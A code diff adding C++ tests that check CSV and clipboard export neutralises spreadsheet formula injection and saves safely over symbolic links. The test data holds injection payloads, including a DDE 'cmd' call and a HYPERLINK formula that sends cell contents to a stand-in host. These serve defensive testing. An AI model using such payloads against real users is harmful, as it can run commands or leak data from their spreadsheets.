@@ -6,6 +6,7 @@
 #include <filesystem>
 #include <sstream>
 #include <string>
+#include <utility>
 #include <vector>
 
 #include "app/event_loop.h"
@@ -189,6 +190,94 @@ TEST_F(ListExportTest, FailedWriteSaysSoAndLeavesNoPartialFile) {
     EXPECT_EQ(dialogs.requests[1].icon, p::MessageIcon::Error);
     EXPECT_EQ(ReadBytes("export.csv"), "alt\r\n");
     EXPECT_EQ(Names(), before);
+}
+
+// Cells a spreadsheet would run as formulas get a leading apostrophe;
+// signed numbers stay numbers.
+TEST_F(ListExportTest, CellsThatWouldRunAsFormulasStayText) {
+    const std::vector<std::pair<std::string, std::string>> cells = {
+        {"=HYPERLINK(\"http://x.example/?\"&A1,\"Klick\")",
+         "'=HYPERLINK(\"http://x.example/?\"&A1,\"Klick\")"},
+        {"=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"},
+        {"@SUMME(A1)", "'@SUMME(A1)"},
+        {"+1+2", "'+1+2"},
+        {"-2+3", "'-2+3"},
+        {"\t=1", "'\t=1"},
+        {"\r=1", "'\r=1"},
+        {"-", "'-"},
+        {"-1,000.5", "'-1,000.5"},
+        {"+49 30 1234", "'+49 30 1234"},
+        {"-1e", "'-1e"},
+        {"-5", "-5"},
+        {"+3.2", "+3.2"},
+        {"-0,5", "-0,5"},
+        {"-1e5", "-1e5"},
+        {"-1.5E-3", "-1.5E-3"},
+        {"-.5", "-.5"},
+        {"a=1", "a=1"},
+    };
+    ResultSet& results = Results();
+    results = ResultSet{};
+    results.ColumnCount = 2;
+    results.ResultColumnNames = {"Nr", "=Wert"};
+    std::vector<Texts> expected{{"Nr", "'=Wert"}};
+    for (std::size_t i = 0; i < cells.size(); ++i) {
+        ResultRow& r = results.rows.emplace_back();
+        r.key = std::to_string(i + 1);
+        r.values = {cells[i].first};
+        expected.push_back({r.key, cells[i].second});
+    }
+    FillResultList();
+
+    AnswerFile((dir / "export.csv").string());
+    Choose(kMenuSaveCsv);
+    EXPECT_EQ(ParsedByPython("export.csv", ","), expected);
+    Choose(kMenuCopyAllRows);
+    WriteBytes("pasted.txt", p::ClipboardText());
+    EXPECT_EQ(ParsedByPython("pasted.txt", "\t"), expected);
+    p::SetControlState(kResultList, 1);
+    p::SetFocus(kResultList);
+    p::DrainEvents();
+    p::SimulateKeyStroke(p::kMainWindow, 'C', p::kModifierCtrl);
+    Passes();
+    EXPECT_EQ(p::ClipboardText(), "2\t'=cmd|' /C calc'!A0\n");
+}
+
+// The chosen name gets a new file: a link there is replaced, and the file
+// it pointed to, or the name it dangled at, stays as it was.
+TEST_F(ListExportTest, SavingOverALinkReplacesTheLinkItself) {
+    WriteBytes("fremd.txt", "bleibt\n");
+    fs::create_symlink("fremd.txt", "export.csv");
+    fs::create_symlink("fehlt.txt", "lose.csv");
+    for (const char* name : {"export.csv", "lose.csv"}) {
+        AnswerFile((dir / name).string());
+        Choose(kMenuSaveCsv);
+        EXPECT_FALSE(fs::is_symlink(name)) << name;
+        EXPECT_EQ(ReadBytes(name).rfind("Nr,Name,Ort\r\n1,plain,Köln\r\n", 0), 0u) << name;
+    }
+    EXPECT_EQ(ReadBytes("fremd.txt"), "bleibt\n");
+    EXPECT_FALSE(fs::exists("fehlt.txt"));
+    EXPECT_EQ(dialogs.requests.size(), 2u);
+    EXPECT_EQ(Names(), (Texts{"export.csv", "fremd.txt", "lose.csv", "run"}));
+
+    // A folder that takes no new file: a file of its own is rewritten in
+    // place, a link cannot be replaced and its target is not written.
+    fs::create_symlink("fremd.txt", "link.csv");
+    WriteBytes("export.csv", "alt\r\n");
+    WriteProtected sealed(dir);
+    if (!sealed.Sealed()) {
+        GTEST_SKIP() << "the folder cannot be sealed here";
+    }
+    AnswerFile((dir / "export.csv").string());
+    Choose(kMenuSaveCsv);
+    EXPECT_EQ(ReadBytes("export.csv").rfind("Nr,Name,Ort\r\n", 0), 0u);
+    dialogs.requests.clear();
+    AnswerFile((dir / "link.csv").string());
+    Choose(kMenuSaveCsv);
+    ASSERT_EQ(dialogs.requests.size(), 2u);
+    EXPECT_EQ(dialogs.requests[1].icon, p::MessageIcon::Error);
+    EXPECT_TRUE(fs::is_symlink("link.csv"));
+    EXPECT_EQ(ReadBytes("fremd.txt"), "bleibt\n");
 }
 
 }  // namespace
